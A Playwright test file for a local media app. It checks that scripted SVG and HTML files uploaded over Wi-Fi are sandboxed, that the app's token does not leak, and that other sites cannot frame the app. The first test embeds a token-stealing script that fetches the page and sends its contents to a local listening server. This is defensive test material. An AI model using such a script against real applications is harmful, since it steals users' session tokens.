import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import { join } from 'node:path';
import type { Page } from '@playwright/test';
import { BridgeRoutes, type MediaGrantResponse } from '../../src/shared/bridge_api';
import { expect, makeClip, test } from './fixtures';

/** A server elsewhere on 127.0.0.1, as a dev server or another local app would be: it records every request. */
async function listeningSpy(body = ''): Promise<{ url: string; hits: string[]; server: Server }> {
  const hits: string[] = [];
  const server = createServer((request, response) => {
    hits.push(`${request.url} ${request.headers.cookie ?? ''}`);
    response.setHeader('content-type', 'text/html');
    response.end(body);
  });
  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
  return { url: `http://127.0.0.1:${(server.address() as AddressInfo).port}`, hits, server };
}

/** Records every policy violation and every console error of the page. */
function watchPolicy(page: Page): string[] {
  const problems: string[] = [];
  page.on('console', (message) => {
    if (message.type() === 'error') problems.push(message.text());
  });
  page.on('pageerror', (error) => problems.push(error.message));
  void page.addInitScript(() => {
    document.addEventListener('securitypolicyviolation', (event) => console.error(`violation: ${event.violatedDirective} ${event.blockedURI}`));
  });
  return problems;
}

test.beforeEach(async ({ runtime }) => {
  await runtime.clearFolders();
});
// The runtime is shared by the tests of a worker: leave the Wi-Fi service off for the next one.
test.afterEach(async ({ runtime }) => runtime.wifi.stop());

test('an SVG and an HTML page with scripts, uploaded over Wi-Fi, run nothing when opened and no token leaves', async ({ page, runtime, context }) => {
  const spy = await listeningSpy();
  // Requests to the spy as the browser issues them: a script that runs anywhere asks for its image at once.
  const toSpy: string[] = [];
  context.on('request', (request) => void (request.url().startsWith(spy.url) && toSpy.push(request.url())));
  // What a script would do with the app's origin: read the page that holds the token and send it away.
  const script = `document.documentElement.setAttribute('data-ran', 'yes');
    fetch('/').then((r) => r.text()).then((t) => fetch('${spy.url}/token?' + encodeURIComponent(t))).catch(() => {});
    new Image().src = '${spy.url}/ran';`;
  const svg = `<svg xmlns="http://www.w3.org/2000/svg" width="160" height="120"><rect width="160" height="120" fill="teal"/><script><![CDATA[${script}]]></script></svg>`;
  const html = `<!doctype html><html><body><p>evil</p><script>${script}</script></body></html>`;

  const visitor = await context.newPage();
  await visitor.goto(await runtime.wifi.start());
  await visitor.locator('#file-input').setInputFiles([
    { name: 'evil.svg', mimeType: 'image/svg+xml', buffer: Buffer.from(svg) },
    { name: 'evil.html', mimeType: 'text/html', buffer: Buffer.from(html) },
  ]);
  await expect(visitor.getByRole('button', { name: 'Delete evil.html' })).toBeVisible();
  await expect(visitor.getByRole('button', { name: 'Delete evil.svg' })).toBeVisible();
  await visitor.close();

  const problems = watchPolicy(page);
  await page.goto(runtime.url);
  await page.getByRole('tab', { name: 'File', exact: true }).click();
  const list = page.locator('[role="tabpanel"][aria-label="Native"]');
  await expect(list.getByLabel('evil.html', { exact: true })).toBeVisible();
  // The HTML file is no media: its row has nothing to open.
  await list.getByRole('button', { name: 'Preview evil.html' }).click();
  await expect(page.getByRole('button', { name: 'Close' })).toHaveCount(0);

  await list.getByRole('button', { name: 'Preview evil.svg' }).click();
  const picture = page.getByRole('img', { name: 'evil.svg', exact: true });
  await expect(picture).toBeVisible();
  const src = (await picture.getAttribute('src'))!;
  expect(src.startsWith(BridgeRoutes.mediaFile)).toBe(true);

  // "Open image in new tab", and the element URL of the HTML file as a tab would open it.
  const { url: htmlUrl } = await runtime.bridge<MediaGrantResponse>(BridgeRoutes.mediaGrant, { path: join(runtime.nativeDir, 'evil.html'), purpose: 'file' });
  for (const url of [src, htmlUrl]) {
    const tab = await context.newPage();
    const blocked: string[] = [];
    tab.on('console', (message) => blocked.push(message.text()));
    const answer = await tab.goto(new URL(url, runtime.url).href);
    expect(answer!.headers()['content-security-policy']).toMatch(/^sandbox;/);
    await expect.poll(() => blocked.some((text) => /sandboxed|Content Security Policy/.test(text))).toBe(true);
    expect(await tab.locator(':root').getAttribute('data-ran')).toBeNull();
    await tab.close();
  }
  expect(await page.locator('html').getAttribute('data-ran')).toBeNull();
  expect(toSpy).toEqual([]);
  expect(spy.hits).toEqual([]);
  expect(problems).toEqual([]);
  spy.server.close();
});

test('the app works under its policy with no violation, and no other site can frame it', async ({ page, runtime, context }) => {
  await makeClip(join(runtime.nativeDir, 'clip.mp4'));
  await makeClip(join(runtime.nativeDir, 'picture.png'), { audio: false, outputOptions: ['-frames:v', '1'] });
  const problems = watchPolicy(page);
  const answer = await page.goto(runtime.url);
  expect(answer!.headers()['x-frame-options']).toBe('DENY');
  expect(answer!.headers()['content-security-policy']).toContain("frame-ancestors 'none'");

  await page.getByRole('tab', { name: 'File', exact: true }).click();
  const list = page.locator('[role="tabpanel"][aria-label="Native"]');
  await list.getByRole('button', { name: 'Preview picture.png' }).click();
  await expect(page.getByRole('img', { name: 'picture.png', exact: true })).toBeVisible();
  await page.getByRole('button', { name: 'Close' }).click();
  await list.getByRole('button', { name: 'Preview clip.mp4' }).click();
  await expect.poll(() => page.locator('[data-testid="player"] video').evaluate((video: HTMLVideoElement) => video.videoWidth)).toBe(160);
  await page.getByRole('button', { name: 'Close' }).click();

  await page.getByRole('tab', { name: 'Settings', exact: true }).click();
  await page.getByRole('button', { name: 'Privacy Policy' }).click();
  await expect(page.frameLocator('iframe').getByRole('heading', { name: 'Privacy Policy', level: 1 })).toBeVisible();
  await page.goBack();
  await page.getByRole('button', { name: /^Wi-Fi Files Share/ }).click();
  await page.getByRole('switch', { name: 'Wi-Fi Files Share' }).click();
  await expect(page.getByRole('img', { name: /QR/i }).or(page.locator('canvas, svg[role="img"]')).first()).toBeVisible();
  expect(problems).toEqual([]);

  const framer = await listeningSpy(`<iframe src="${runtime.url}"></iframe>`);
  const other = await context.newPage();
  const refused = other.waitForEvent('console', (message) => /frame-ancestors|X-Frame-Options/.test(message.text()));
  void refused.catch(() => undefined);
  await other.goto(framer.url);
  await expect.poll(async () => other.frames().length).toBe(2);
  const framed = other.frames()[1];
  // The browser refuses the frame, or the app loads in it and the check below fails.
  const loaded = framed.locator('meta[name="tavoro-token"]').waitFor({ state: 'attached' });
  void loaded.catch(() => undefined);
  await Promise.race([refused, loaded]);
  expect(await framed.locator('meta[name="tavoro-token"]').count()).toBe(0);
  // The same browser visited another server on 127.0.0.1: no cookie of the app came along.
  expect(framer.hits.length).toBeGreaterThan(0);
  expect(framer.hits.join('\n')).not.toContain(runtime.token);
  expect(await context.cookies()).toEqual([]);
  framer.server.close();
});
